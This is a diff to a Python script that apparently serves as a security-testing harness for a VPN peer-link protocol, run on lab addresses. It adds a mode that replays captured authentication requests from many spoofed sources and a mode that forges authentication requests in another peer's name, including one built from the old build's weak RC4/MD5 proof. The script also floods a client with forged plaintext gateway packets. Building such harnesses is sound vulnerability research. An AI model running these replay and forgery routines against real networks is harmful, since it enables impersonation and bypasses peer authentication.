@@ -12,12 +12,25 @@
 #   notify-echo --to ADDR:PORT --vip V: one notify naming ENTRIES public
 #              addresses, and right after it a keepalive echo that the client
 #              logs as it handles it (how long the notify held its worker).
+#   replay     --to ADDR:PORT --pcap FILE: every auth request to ADDR in the
+#              capture FILE (an on-path observer's), sent again from each of
+#              COUNT addresses of its own (198.18.0.70 on, to be on the
+#              interface already).
+#   third      --to ADDR:PORT --vip V --pcap FILE: what another device of the
+#              network can make: the receiver's public key read from one of
+#              its notifies in FILE (a capture inside the tunnel, where any
+#              device of the network gets it), and auth requests in V's name
+#              from the stranger's address: one with the proof the key alone
+#              gives (the build before: the proof text under RC4 keyed with
+#              MD5 of the key), one under a secret of the forger's own with
+#              the key.
 #   steps      --sniff IF --client ADDR --gw ADDR:PORT: watches IF for the
 #              client's datagrams to the gateway and answers every port they
 #              come from, in plain text, with an error 97 and a configuration
 #              header of its own, one every millisecond or so, for --seconds.
 # Output: one JSON line {"summary": {...}} on standard output.
 import argparse
+import hashlib
 import json
 import os
 import socket
@@ -28,7 +41,7 @@ import time
 sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
 import dlkPeer  # noqa: E402  (the peer-link codecs)
 
-NOTIFY_REQUEST, KA_ECHO, OLD_PROBE = 1, 7, 1
+NOTIFY_REQUEST, NOTIFY_RESPONSE, AUTH_REQUEST, KA_ECHO, OLD_PROBE = 1, 2, 3, 7, 1
 GW_CMD_ERROR, GW_CMD_CONFIG_GET = 11, 31
 
 
@@ -50,6 +63,77 @@ def forged_notify(key, vip, first, count):
     tree = {"pub_key": key.pub, "encrypt_algo": 50, "hmac_type": 30, "mac_addr": bytes([2, 0, 0, 0, 0, 0x66]),
             "dlk_ips": ips}
     return dlkPeer.packet(2, NOTIFY_REQUEST, dlkPeer.tree_bytes(tree), vip)
+
+
+def udp_payloads(path):
+    """(src, dst, dport, payload) of every IPv4 UDP datagram in a pcap file
+    (Ethernet, Linux cooked v1 or v2 framing)."""
+    data = open(path, "rb").read()
+    if len(data) < 24:
+        return []
+    link = struct.unpack("<I", data[20:24])[0]
+    skip = {1: 14, 113: 16, 276: 20}.get(link)
+    out, off = [], 24
+    while skip is not None and off + 16 <= len(data):
+        incl = struct.unpack("<I", data[off + 8:off + 12])[0]
+        frame = data[off + 16:off + 16 + incl]
+        off += 16 + incl
+        ip = frame[skip:]
+        if len(ip) < 28 or ip[0] >> 4 != 4 or ip[9] != 17:
+            continue
+        ihl = (ip[0] & 15) * 4
+        dport = struct.unpack(">H", ip[ihl + 2:ihl + 4])[0]
+        out.append((socket.inet_ntoa(ip[12:16]), socket.inet_ntoa(ip[16:20]), dport, ip[ihl + 8:]))
+    return out
+
+
+def dlt_of(payload):
+    """(type, vip, tree) of a version-2 peer-link packet, else None."""
+    p = dlkPeer.parse_packet(payload)
+    if not p or p[0] != 2:
+        return None
+    try:
+        tree = dlkPeer.tree_decode(dlkPeer.UM.FromString(p[3])) if p[3] else {}
+    except Exception:  # noqa: BLE001 - not a key tree
+        return None
+    return p[1], p[2], tree
+
+
+def replay(a, sock):
+    host, port = endpoint(a.to)
+    seen = []
+    for src, dst, dport, payload in udp_payloads(a.pcap):
+        d = dlt_of(payload)
+        if dst == host and d and d[0] == AUTH_REQUEST and payload not in seen:
+            seen.append(payload)
+    base = [int(x) for x in a.replay_from.split(".")]
+    for i in range(a.count):
+        src = "%d.%d.%d.%d" % (base[0], base[1], base[2], base[3] + i)
+        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+        s.bind((src, 7000 + i))
+        for payload in seen:
+            s.sendto(payload, (host, port))
+        s.close()
+    return {"requests": len(seen), "sources": a.count}
+
+
+def third(a, sock):
+    host, port = endpoint(a.to)
+    key = None
+    for src, dst, dport, payload in udp_payloads(a.pcap):
+        d = dlt_of(payload)
+        if d and d[0] in (NOTIFY_REQUEST, NOTIFY_RESPONSE) and len(d[2].get("pub_key", b"")) == 57:
+            key = d[2]["pub_key"]
+    if key is None:
+        return {"key": False, "sent": 0}
+    me = dlkPeer.Key()
+    own_secret = me.secret(key)
+    proofs = [dlkPeer.rc4(hashlib.md5(key).digest(), b"ostrel dlt proof"),
+              dlkPeer.proof(own_secret, dlkPeer.AUTH_REQUEST_PROOF, bytes(16), a.vip, a.client_vip, (host, port))]
+    for auth in proofs:
+        tree = {"auth_data": auth, "dlk_ip": {"ip": host, "port": dlkPeer.port_wire(port), "ip_type": 1}}
+        sock.sendto(dlkPeer.packet(2, AUTH_REQUEST, dlkPeer.tree_bytes(tree), a.vip), (host, port))
+    return {"key": True, "sent": len(proofs)}
 
 
 def gw_plain(command, payload):
@@ -122,7 +206,7 @@ def steps(a, sock):
 
 def main():
     ap = argparse.ArgumentParser()
-    ap.add_argument("mode", choices=["notifies", "probe", "notify-echo", "steps"])
+    ap.add_argument("mode", choices=["notifies", "probe", "notify-echo", "steps", "replay", "third"])
     ap.add_argument("--bind", default="198.18.0.66:0")
     ap.add_argument("--to", default="")
     ap.add_argument("--vip", default="10.8.3.18")
@@ -133,10 +217,14 @@ def main():
     ap.add_argument("--client", default="198.18.0.11")
     ap.add_argument("--gw", default="198.18.0.1:4500")
     ap.add_argument("--seconds", type=float, default=20)
+    ap.add_argument("--pcap", default="")
+    ap.add_argument("--replay-from", default="198.18.0.70")
+    ap.add_argument("--client-vip", default="10.8.3.17")
     a = ap.parse_args()
     sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
     sock.bind(endpoint(a.bind))
-    run = {"notifies": notifies, "probe": probe, "notify-echo": notify_echo, "steps": steps}[a.mode]
+    run = {"notifies": notifies, "probe": probe, "notify-echo": notify_echo, "steps": steps, "replay": replay,
+           "third": third}[a.mode]
     print(json.dumps({"summary": run(a, sock)}), flush=True)
 
 
